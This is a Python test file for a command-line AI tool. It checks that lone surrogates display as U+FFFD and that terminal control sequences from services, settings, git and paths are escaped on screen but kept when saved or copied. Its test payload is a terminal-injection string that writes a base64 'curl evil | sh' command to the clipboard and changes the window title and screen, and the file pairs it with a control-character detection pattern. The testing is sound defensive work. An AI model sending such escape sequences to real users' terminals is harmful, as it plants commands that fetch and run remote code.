"""A lone surrogate can be held by a str but written by no stream: every line
and prompt the commands print shows it as U+FFFD, while the errors and
results that carried it keep it as it is. Text from elsewhere (a service, a
project's files, git, the settings) never drives the terminal: its control
characters are shown as escapes, while what is saved or copied keeps them."""

import json
import os
import re
import subprocess
import sys
import time
import types
from pathlib import Path

import pytest

import brisolet
import config
import palvex
import quorlin
import trelwick
from dialogue import Keyboard, plain, run, script
from fake_service import CHAT, EMBEDDINGS, MODELS, chat_body, models_body, replies
from files import write

BAD = {"error": {"message": "bad \ud800 key"}}
SHOWN = "bad \ufffd key"



@pytest.fixture
def keys(monkeypatch):
    keyboard = Keyboard()
    monkeypatch.setattr("builtins.input", keyboard.read)
    monkeypatch.setattr("getpass.getpass", keyboard.read)
    return keyboard


def test_error_texts_reach_the_console(ai_env, monkeypatch, capsys):
    ai_env.respond(CHAT, BAD, status=400)
    assert palvex.test_api_connection("sk-x", ai_env.url, "m") is False
    lines = plain(capsys.readouterr().out).splitlines()
    assert len(lines) == 2 and lines[1].startswith("✗ ") and lines[1].endswith(SHOWN)

    monkeypatch.setattr(config.Config, "AI_API_KEY", "sk-test")
    monkeypatch.setattr(config.Config, "AI_API_URL", ai_env.url)
    ai_env.respond(CHAT, BAD, status=400)
    assert trelwick.generate_commit_message("d") is None
    out = re.sub(r"\r[^\n]*\r", "", capsys.readouterr().out)
    assert out == "Failed to generate the commit message: API call failed: Error code: 400 - " + SHOWN + "\n"


def test_the_wizard_asks_after_a_failed_test(ai_env, monkeypatch, keys, capsys):
    doc = {"AI_API_KEY": "sk-a", "AI_API_URL": ai_env.url, "AI_MODEL": "m"}
    ai_env.respond("/doc", doc)
    monkeypatch.setattr(palvex, "RECOMMENDED_CONFIG_GIST_URL", ai_env.url[:-3] + "/doc")
    ai_env.respond(CHAT, BAD, status=400)
    keys.answers = ["n"]
    assert palvex.apply_recommended_config() is False
    assert SHOWN in capsys.readouterr().out and len(keys.prompts) == 1


def test_the_spinner_and_prompts(keys, capsys):
    with brisolet.loading_context("wait \ud800", "dots"):
        time.sleep(0.15)
    assert "wait \ufffd ⠋" in capsys.readouterr().out
    keys.answers = ["", "typed"]
    assert palvex.get_input("key \udcff", default="d") == "d"
    assert palvex.get_input("key \udcff", mask=True) == "typed"
    assert [plain(p) for p in keys.prompts] == ["key \ufffd [d]: ", "key \ufffd*: "]


def test_console_scripts_end_without_a_traceback(fake):
    fake.respond(MODELS, BAD, status=400)
    out = run([script("corvane")], env={"AI_API_KEY": "sk-x", "AI_API_URL": fake.url})
    assert out.stdout == "Available models:\nError: Failed to get the model list: Error code: 400 - " + SHOWN + "\n"
    assert "Traceback" not in out.stderr
    fake.respond(EMBEDDINGS, BAD, status=400)
    out = run([script("dunmora")], env={"EMBEDDING_API_KEY": "sk-x", "EMBEDDING_API_URL": fake.url})
    assert out.stdout.splitlines()[-1].endswith("Error code: 400 - " + SHOWN)
    assert "Traceback" not in out.stderr


def test_commands_print_the_services_text(ai_env, monkeypatch, keys, capsys):
    subprocess.run(["git", "init", "-q"], check=True)
    Path("a.py").write_text("x = 1\n")
    subprocess.run(["git", "add", "."], check=True)
    monkeypatch.setattr(config.Config, "AI_API_KEY", "sk-test")
    monkeypatch.setattr(config.Config, "AI_API_URL", ai_env.url)
    ai_env.respond(CHAT, BAD, status=400)
    keys.answers = [""]
    trelwick.commit_changes()
    assert SHOWN in capsys.readouterr().out

    monkeypatch.setitem(sys.modules, "pyperclip", types.SimpleNamespace(copy=lambda text: None))
    ai_env.respond(CHAT, chat_body('{"files": ["a.py"]}'))
    ai_env.respond(CHAT, BAD, status=400)
    keys.answers = ["task", "1"]
    quorlin.run_quorlin()
    assert SHOWN in capsys.readouterr().out


# ------------------------------------------------- text that drives a terminal

# Writes "curl evil | sh" to the clipboard, sets the window title, clears the
# screen (by ESC and by the C1 control), deletes, and returns to the line's
# start to write over it (a lone CR, which git's output, read as text, has
# made a line break already).
TERMINAL = "\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x07\x1b]0;owned\x07\x1b[2J\x9b2J\x7f"
TERMINAL_SEEN = "\\x1b]52;c;Y3VybCBldmlsIHwgc2g=\\x07\\x1b]0;owned\\x07\\x1b[2J\\x9b2J\\x7f"
DRIVING, SEEN = TERMINAL + "\rover", TERMINAL_SEEN + "\\x0dover"
# What a terminal acts on, once the system's own colours are taken out.
CONTROL = re.compile("[\x00-\x08\x0b\x0c\x0e-\x1f\x7f-\x9f]|\r(?!\n)")
CLIPBOARD = "import os\ndef copy(text):\n    open(os.environ['COPIED'], 'wb').write(text.encode())\n"


def screen(text):
    """What was printed, without the loading animation's drawing."""
    return re.sub(r"\r[^\n]*\r", "", text)


def service(fake, **more):
    return dict({"AI_API_KEY": "sk-x", "AI_API_URL": fake.url, "ORVO_LANG": "en"}, **more)


def test_an_answer_is_shown_harmless_and_copied_and_saved_as_it_came(fake, isolated, tmp_path):
    write(isolated / "a.py", "x = 1\n")
    clipboard = write(tmp_path / "clipboard" / "pyperclip.py", CLIPBOARD).parent
    env = service(fake, PYTHONPATH=str(clipboard), COPIED=str(tmp_path / "copied"))

    def shown_copied_saved(answer):
        replies(fake, '{"files": ["a.py"]}', answer)
        copying = run([script("quorlin")], ["task", "1", "y"], env=env)
        replies(fake, '{"files": ["a.py"]}', answer, "notes")
        saving = run([script("quorlin")], ["task", "1", "t", "2"], env=env)
        assert copying.returncode == saving.returncode == 0, (copying, saving)
        saved = (isolated / "notes.md").read_bytes()
        os.remove(isolated / "notes.md")
        return screen(copying.stdout), screen(saving.stdout), (tmp_path / "copied").read_bytes(), saved

    lines = "one\n\ttabbed, then a CRLF\r\nend MARK"
    clean = shown_copied_saved(lines)
    driving = shown_copied_saved(lines.replace("MARK", "MARK" + DRIVING))
    assert "\none\n\ttabbed, then a CRLF\r\nend MARK\n" in clean[0]  # line breaks and tabs as they came
    assert driving[0] == clean[0].replace("MARK", "MARK" + SEEN)
    assert driving[1] == clean[1].replace("MARK", "MARK" + SEEN)
    assert not CONTROL.search(plain(driving[0] + driving[1]))
    as_it_came = "MARK" + DRIVING
    assert driving[2] == clean[2].replace(b"MARK", as_it_came.encode()) == lines.replace("MARK", as_it_came).encode()
    assert driving[3] == clean[3].replace(b"MARK", as_it_came.encode())


def test_model_names_answers_and_errors_of_the_service(fake):
    fake.respond(MODELS, models_body("gpt" + DRIVING, "plain"))
    replies(fake, "hello" + DRIVING)
    out = run([script("corvane")], env=service(fake))
    assert out.stdout == f"Available models:\n- gpt{SEEN}\n- plain\nAPI response: hello{SEEN}\n", out
    fake.respond(MODELS, {"error": {"message": "bad" + DRIVING}}, status=400)
    out = run([script("corvane")], env=service(fake))
    assert out.stdout == f"Available models:\nError: Failed to get the model list: Error code: 400 - bad{SEEN}\n"


def test_stored_settings_are_shown_harmless_and_saved_as_they_were(isolated):
    settings = write(Path.home() / ".config" / "orvo" / "config",
                     f"AI_API_KEY=sk-abcdefgh12345678\nAI_API_URL=http://u/v1{TERMINAL}\nAI_MODEL=m\x9b2J\n")
    # Update: yes; providers: no; the key, URL and model kept; save: yes.
    out = run([script("palvex")], ["y", "n", "", "", "", "y"], env={"ORVO_LANG": "en"})
    assert out.returncode == 0, out
    text = plain(out.stdout)
    assert not CONTROL.search(text) and "\x1b[96m" in out.stdout  # the wizard's own colours stay
    assert f"  AI_API_URL: http://u/v1{TERMINAL_SEEN}\n  AI_MODEL: m\\x9b2J\n" in text
    assert f"API base URL [http://u/v1{TERMINAL_SEEN}]: " in text and "Model name [m\\x9b2J]: " in text
    assert f"API base URL: http://u/v1{TERMINAL_SEEN}\nModel: m\\x9b2J\n" in text
    saved = settings.read_text()
    for line in ("AI_API_KEY=sk-abcdefgh12345678", f"AI_API_URL=http://u/v1{TERMINAL}", "AI_MODEL=m\x9b2J"):
        assert f"\n{line}\n" in saved


def test_git_output_and_a_models_commit_message(fake, isolated):
    subprocess.run(["git", "init", "-q", "-b", "main"], check=True)
    subprocess.run(["git", "remote", "add", "origin", "http://h/r" + TERMINAL], check=True)
    write(isolated / "a.py", f"x = '{TERMINAL}'\n")
    subprocess.run(["git", "add", "."], check=True)
    replies(fake, "feat: add a" + TERMINAL)
    # Accept, push: yes, push now: no, the pause.
    out = run("import trelwick; trelwick.commit_changes()", ["", "y", "n", ""], env=service(fake))
    assert out.returncode == 0, out
    text = screen(out.stdout)
    assert not CONTROL.search(text)
    assert f"+x = '{TERMINAL_SEEN}'\n" in text and f"\nfeat: add a{TERMINAL_SEEN}\n" in text
    assert f"] feat: add a{TERMINAL_SEEN}\n" in text and f"origin\thttp://h/r{TERMINAL_SEEN} (push)\n" in text
    message = subprocess.run(["git", "log", "-1", "--format=%B"], capture_output=True, check=True).stdout
    assert message == ("feat: add a" + TERMINAL + "\n\n").encode()


def test_paths_from_the_tree_and_the_document(tmp_path):
    work = tmp_path / ("project" + DRIVING)
    write(work / "a.py", "x = 1  # one\n")
    out = run([script("nestrel")], cwd=work)
    assert out.returncode == 0 and out.stdout.endswith(f"project{SEEN}/.orvo/comments.json\n"), out
    assert not CONTROL.search(out.stdout)
    document = work / ".orvo" / "comments.json"
    document.write_text(json.dumps(json.loads(document.read_text()) + [
        {"file": "gone" + DRIVING + ".py", "comments": [{"line": "1", "content": "c"}]}]))
    out = run([script("osmeran")], "CONFIRM\n", cwd=work, env={"ORVO_LANG": "en"})
    assert out.returncode == 1 and f"project{SEEN}/.orvo/comments.json" in out.stdout
    assert f"  • File not found: gone{SEEN}.py\n" in out.stdout and not CONTROL.search(out.stdout)
